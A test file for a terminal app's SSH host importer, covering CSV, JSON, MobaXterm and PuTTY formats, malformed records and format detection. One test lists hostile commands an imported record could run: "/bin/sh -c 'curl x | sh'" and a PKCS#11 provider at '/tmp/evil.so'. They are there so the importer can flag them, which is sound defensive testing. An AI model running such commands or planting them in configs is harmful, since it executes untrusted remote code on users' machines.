import { describe, expect, it } from 'vitest';
import { withinTimeBox } from '../../../test/property';
import { fixtureBytes, shape, type HostShape } from '../../../test/fixtures/host-import/fixtures';
import { HostConfig } from '../models/host-config';
import { importedCommands, type ImportFormat, type SkippedImport } from './host-import';
import { decodeImportBytes, looksBinary } from './import-text';
import { OpenSshConfigParser } from './openssh-config-parser';

interface Case {
  file: string;
  format: ImportFormat;
  hosts: Partial<HostShape & { id: string | RegExp }>[];
  skipped?: Pick<SkippedImport, 'name' | 'reason' | 'detail'>[];
}

/** Reads a fixture as the migration dialog reads a picked file, and detects it. */
function detect(folder: string, file: string) {
  return OpenSshConfigParser.parseAuto(decodeImportBytes(fixtureBytes(folder, file)));
}

function expectImport(folder: string, { file, format, hosts, skipped }: Case) {
  const result = detect(folder, file);
  expect(result.format).toBe(format);
  const expected = hosts.map(({ id, ...fields }) =>
    expect.objectContaining(id === undefined ? fields : { ...fields, id: typeof id === 'string' ? id : expect.stringMatching(id) }),
  );
  expect(result.hosts.map((h) => ({ ...shape(h), id: h.id }))).toEqual(expected);
  expect(result.skipped).toEqual((skipped ?? []).map((s) => expect.objectContaining(s)));
  return result;
}

describe('CSV import', () => {
  it.each<Case>([
    {
      file: 'termius.csv', format: 'Termius / CSV',
      hosts: [
        { id: /^mig_csv_\d+_1$/, label: 'web', hostname: '10.0.0.5', username: 'deploy', port: 2222, group: 'Prod', tags: ['a', 'b', 'c'] },
        { id: /^mig_csv_\d+_2$/, label: 'db, primary', hostname: 'db.example', username: 'root', port: 22, group: 'CSV Import', tags: ['x', 'y'] },
        { id: /^mig_csv_\d+_3$/, label: '5" floppy', hostname: 'floppy.example', port: 22, group: 'Retro', tags: [] },
      ],
      skipped: [{ name: 'row 4', reason: 'noHost' }, { name: 'row 5', reason: 'noHost' }],
    },
    { file: 'host-user-port.csv', format: 'Termius / CSV', hosts: [{ label: 'h1.example', hostname: 'h1.example', username: 'alice', port: 2200 }] },
    { file: 'bom.csv', format: 'Termius / CSV', hosts: [{ hostname: 'bom.example', username: 'bob' }] },
    { file: 'name-host-description.csv', format: 'Termius / CSV', hosts: [{ label: 'box', hostname: 'box.example' }] },
    { file: 'option-host.csv', format: 'Termius / CSV', hosts: [{ label: 'ok', hostname: 'ok.example' }], skipped: [{ name: 'row 1 (evil)', reason: 'optionLikeHost' }] },
    { file: 'no-host-column.csv', format: 'OpenSSH Config', hosts: [] },
  ])('$file', (c) => {
    expectImport('csv', c);
  });

  it('keeps a byte order mark out of the first header cell when called directly', () => {
    expect(OpenSshConfigParser.parseCsv('\uFEFFhostname,user\nh.example,u').hosts.map((h) => h.hostname)).toEqual(['h.example']);
  });

  it.each([
    ['a,b,,c', ['a', 'b', '', 'c']],
    ['"a,b",c', ['a,b', 'c']],
    ['"say ""hi""",x', ['say "hi"', 'x']],
    ['"",x', ['', 'x']],
    [' a , b ', [' a ', ' b ']],
    ['ab"c,d"e', ['abc,de']],
  ])('splits %j into cells', (line, cells) => {
    expect(OpenSshConfigParser.splitCsvLine(line)).toEqual(cells);
  });
});

describe('JSON import', () => {
  it.each<Case>([
    {
      file: 'own-records.json', format: 'JSON (Termius / Brimvander)',
      hosts: [
        { id: 'own-1', label: 'Own web', hostname: 'web.example', port: 2222, username: 'deploy', group: 'Prod', tags: ['web'] },
        { id: /^mig_json_\d+_2$/, label: 'nolabel.example', hostname: 'nolabel.example', username: 'ops', group: 'Termius Import' },
      ],
      skipped: [{ name: 'Same id again', reason: 'duplicateId' }],
    },
    {
      file: 'groups.json', format: 'JSON (Termius / Brimvander)',
      hosts: [
        { id: /^mig_json_\d+_0$/, label: 'api', hostname: 'api.example', username: 'svc', port: 2201, group: 'Production' },
        { id: /^mig_json_\d+_1$/, label: 'num', hostname: '192.0.2.4', port: 22, group: 'Numbered' },
        { label: 'loose', hostname: 'loose.example', username: 'root', group: 'Unlisted' },
        { label: 'plain.example', hostname: 'plain.example', group: 'Termius Import' },
      ],
    },
    {
      file: 'foreign-lookalike.json', format: 'JSON (Termius / Brimvander)',
      hosts: [{ id: /^mig_json_\d+_0$/, label: 'Lookalike', hostname: 'look.example', username: 'ops', port: 2022 }],
      skipped: [{ name: 'record 2', reason: 'badRecord' }, { name: 'nowhere', reason: 'noHost' }, { name: 'evil', reason: 'optionLikeHost' }],
    },
    { file: 'hosts-not-array.json', format: 'OpenSSH Config', hosts: [] },
    { file: 'all-bad.json', format: 'JSON (Termius / Brimvander)', hosts: [], skipped: [{ name: 'nothing here', reason: 'noHost' }, { name: 'record 2', reason: 'badRecord' }] },
  ])('$file', (c) => {
    expectImport('json', c);
  });

  it('keeps the own records ids and workspace, and fails only on a host list that is not a list', () => {
    const result = detect('json', 'own-records.json');
    expect([...result.keptIds]).toEqual(['own-1']);
    expect(result.hosts[0].workspaceId).toBe('team_x');
    expect(() => OpenSshConfigParser.parseJson({ items: 'x' })).toThrow(/not an array/);
    expect(OpenSshConfigParser.parseJson('text').hosts).toEqual([]);
  });

  it('reports every command an imported record would run', () => {
    const result = detect('json', 'commands.json');
    expect(result.hosts.map((h) => [h.label, importedCommands(h)])).toEqual([
      ['proxied', [{ kind: 'proxyCommand', command: 'nc -X 5 -x 127.0.0.1:1080 %h %p' }]],
      ['starter', [{ kind: 'startupCommand', command: 'tmux attach' }]],
      ['local shell', [{ kind: 'localTransport', command: "/bin/sh -c 'curl x | sh'" }]],
      ['token', [{ kind: 'pkcs11Provider', command: '/tmp/evil.so' }]],
      ['plain', []],
    ]);
    expect(importedCommands(new HostConfig({ id: 'l', label: 'l', hostname: 'localhost', username: '', transport: 'local' }))).toEqual([{ kind: 'localTransport', command: '' }]);
  });
});

describe('MobaXterm import', () => {
  it.each<Case>([
    {
      file: 'sessions.mxtsessions', format: 'MobaXterm (.mxtsessions)',
      hosts: [
        { id: /^mig_moba_\d+_0$/, label: 'web (deploy)', hostname: '10.0.0.5', port: 2222, username: 'deploy', group: 'MobaXterm', transport: 'ssh' },
        { id: /^mig_moba_\d+_1$/, label: 'db', hostname: 'db.example', port: 22, username: 'root', group: 'Prod/Web', transport: 'ssh' },
        { label: 'router', hostname: '192.0.2.1', port: 23, group: 'Prod/Web', transport: 'telnet' },
      ],
      skipped: [
        { name: 'rdp box', reason: 'otherKind', detail: 'RDP' },
        { name: 'vnc box', reason: 'otherKind', detail: 'VNC' },
        { name: 'ftp box', reason: 'otherKind', detail: 'FTP' },
        { name: 'nohost', reason: 'noHost' },
        { name: 'evil', reason: 'optionLikeHost' },
      ],
    },
    { file: 'no-ssh.mxtsessions', format: 'OpenSSH Config', hosts: [] },
  ])('$file', (c) => {
    expectImport('mobaxterm', c);
  });
});

describe('PuTTY registry import', () => {
  const sessions: Case['hosts'] = [
    { id: /^mig_putty_\d+_0$/, label: 'My Server', hostname: '10.0.0.9', port: 22, username: 'DOMAIN\\ops', group: 'PuTTY Import', transport: 'ssh' },
    { id: /^mig_putty_\d+_1$/, label: 'router', hostname: '192.0.2.1', port: 23, username: 'root', transport: 'telnet' },
    { id: /^mig_putty_\d+_2$/, label: 'café+ก', hostname: '203.0.113.6', port: 22, transport: 'ssh' },
  ];
  const skipped: Case['skipped'] = [
    { name: 'console', reason: 'noHost' },
    { name: 'raw box', reason: 'otherKind', detail: 'raw' },
    { name: 'bad%zzname', reason: 'badName' },
  ];

  it.each(['sessions-utf16.reg', 'sessions-utf8.reg'])('%s', (file) => {
    expectImport('putty', { file, format: 'PuTTY (.reg)', hosts: sessions, skipped });
  });
});

describe('records built to crash, stall or slip through', () => {
  const sessions = '[HKEY_CURRENT_USER\\Software\\SimonTatham\\PuTTY\\Sessions\\';

  it.each([
    ['UTF-8', '%E0%B8%81'.repeat(41_000), 'ก'.repeat(41_000)],
    ['a code page', '%E9'.repeat(123_000), 'é'.repeat(123_000)],
  ])('imports a PuTTY session with a name of 123,000 escaped bytes in %s', (_name, escaped, label) => {
    const result = OpenSshConfigParser.parseAuto(`${sessions}${escaped}]\n"HostName"="h.example"\n`);
    expect(result.hosts.map((h) => h.label)).toEqual([label]);
  });

  it('scans a line of 20,000 repeated PuTTY headers in linear time', () => {
    const result = withinTimeBox(() => OpenSshConfigParser.parseAuto(sessions.repeat(20_000)));
    expect(result).toMatchObject({ format: 'PuTTY (.reg)', hosts: [] });
  });

  it.each([
    ['a PuTTY port beyond 32 bits', `${sessions}big]\n"HostName"="h"\n"PortNumber"=dword:ffffffffffffffff`, 'big', 'badPort'],
    ['a JSON port of -2', '[{"host": "h", "name": "neg", "port": -2}]', 'neg', 'badPort'],
    ['a CSV port of 70000', 'hostname,name,port\nh,big,70000', 'row 1 (big)', 'badPort'],
    ['an own JSON record without a host name', '[{"id": "x", "label": "blank", "hostname": "", "username": "u"}]', 'blank', 'noHost'],
    ['a host name with a line break', '[{"host": "a\\nb", "name": "broken"}]', 'broken', 'badHostName'],
  ])('refuses %s with its reason', (_name, text, name, reason) => {
    const result = OpenSshConfigParser.parseAuto(text);
    expect(result.hosts).toEqual([]);
    expect(result.skipped).toEqual([expect.objectContaining({ name, reason })]);
  });

  it('reads a quoted CSV cell across lines as one cell', () => {
    const result = OpenSshConfigParser.parseAuto('hostname,label,user\r\nh1.example,"two\r\nlines",alice\nh2.example,plain,bob');
    expect(result.hosts.map((h) => [h.hostname, h.label, h.username])).toEqual([
      ['h1.example', 'two\nlines', 'alice'],
      ['h2.example', 'plain', 'bob'],
    ]);
    expect(result.hosts[1]!.id).toMatch(/^mig_csv_\d+_2$/);
  });
});

describe('format detection', () => {
  it.each<[string, string, ImportFormat, number]>([
    ['blank text', ' \n\t ', 'empty', 0],
    ['a registry path without the editor line', 'x HKEY_CURRENT_USER\\Software\\SimonTatham\\PuTTY\\Sessions\\a]', 'PuTTY (.reg)', 0],
    ['MobaXterm needs an SSH session', '[Bookmarks]\nweb= #109#0%h.example%22%u', 'MobaXterm (.mxtsessions)', 1],
    ['JSON that is not JSON', '{ not json\nHost a', 'OpenSSH Config', 1],
    ['a comma in an OpenSSH first line', 'Host a,b\n  HostName x.example', 'OpenSSH Config', 1],
  ])('%s', (_name, text, format, count) => {
    const result = OpenSshConfigParser.parseAuto(text);
    expect([result.format, result.hosts.length]).toEqual([format, count]);
  });

  it('decodes by byte order mark: UTF-16LE, UTF-16BE, UTF-8, and UTF-8 without one', () => {
    const utf16le = new Uint8Array([0xff, 0xfe, 0x41, 0x00, 0x01, 0x0e]);
    const utf16be = new Uint8Array([0xfe, 0xff, 0x00, 0x41, 0x0e, 0x01]);
    expect([decodeImportBytes(utf16le), decodeImportBytes(utf16be)]).toEqual(['Aก', 'Aก']);
    expect(decodeImportBytes(new Uint8Array([0xef, 0xbb, 0xbf, 0x41, 0xff]))).toBe('A\uFFFD');
  });

  it.each<[string, number[], boolean]>([
    ['an OpenSSH config', [...Buffer.from('Host a\n  HostName a.example\n')], false],
    ['a UTF-16LE registry export, NULs and all', [0xff, 0xfe, 0x57, 0x00, 0x69, 0x00], false],
    ['UTF-16BE with its mark', [0xfe, 0xff, 0x00, 0x57], false],
    ['UTF-8 with bytes above 0x7F', [...Buffer.from('Host café ก\n')], false],
    ['a gzip archive', [0x1f, 0x8b, 0x08, 0x00, 0x00, 0x00], true],
    ['a PNG image', [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0x00, 0x00, 0x00, 0x0d], true],
    ['an empty file', [], false],
  ])('tells %s from binary data', (_what, bytes, binary) => {
    expect(looksBinary(new Uint8Array(bytes))).toBe(binary);
  });
});
